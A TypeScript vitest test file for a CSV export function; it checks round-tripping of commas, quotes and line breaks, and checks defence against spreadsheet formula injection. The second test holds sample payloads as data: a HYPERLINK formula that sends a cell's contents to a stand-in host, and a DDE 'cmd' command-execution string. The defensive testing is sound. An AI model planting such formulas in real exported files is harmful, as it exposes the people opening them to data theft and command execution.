import { expect, test } from 'vitest';
import { csvText } from './csv';

/** Reads a file as a spreadsheet program does. */
function readCsv(text: string): string[][] {
  const rows = [['']];
  let isQuoted = false;
  for (const character of text.replace(/^\ufeff/, '').replaceAll('""', '\u0000')) {
    const row = rows.at(-1)!;
    if (character === '"') isQuoted = !isQuoted;
    else if (character === ',' && !isQuoted) row.push('');
    else if (character === '\n' && !isQuoted) rows.push(['']);
    else row[row.length - 1] += character === '\u0000' ? '"' : character;
  }
  return rows;
}

test('cells with commas, quotes and line breaks read back as they were', () => {
  const rows = [
    ['a, b', 'say "x"', 'two\nlines'],
    ['plain', '12.5', ''],
  ];
  expect(readCsv(csvText(['一', 'b,c', 'd'], rows))).toEqual([['一', 'b,c', 'd'], ...rows]);
  expect(csvText(['a'], [[null]])).toBe('\ufeffa\n');
  expect(csvText(['a', 'b'], [])).toBe('\ufeffa,b\n');
});

test('texts of the data never run as formulas, and signed numbers stay numbers', () => {
  const formulas = ['=HYPERLINK("http://a.example/?"&A1,"x")', "-2+cmd|'/C calc'!A0", '@SUM(1)'];
  const numbers = ['-12.5%', '+3', '-¥1,234.50', '-', '='];
  const [, ran, kept] = readCsv(csvText(['a'], [formulas, numbers]));
  expect(ran).toEqual(formulas.map((text) => `="${text.replaceAll('"', '""')}"`));
  expect(kept).toEqual(numbers);
});
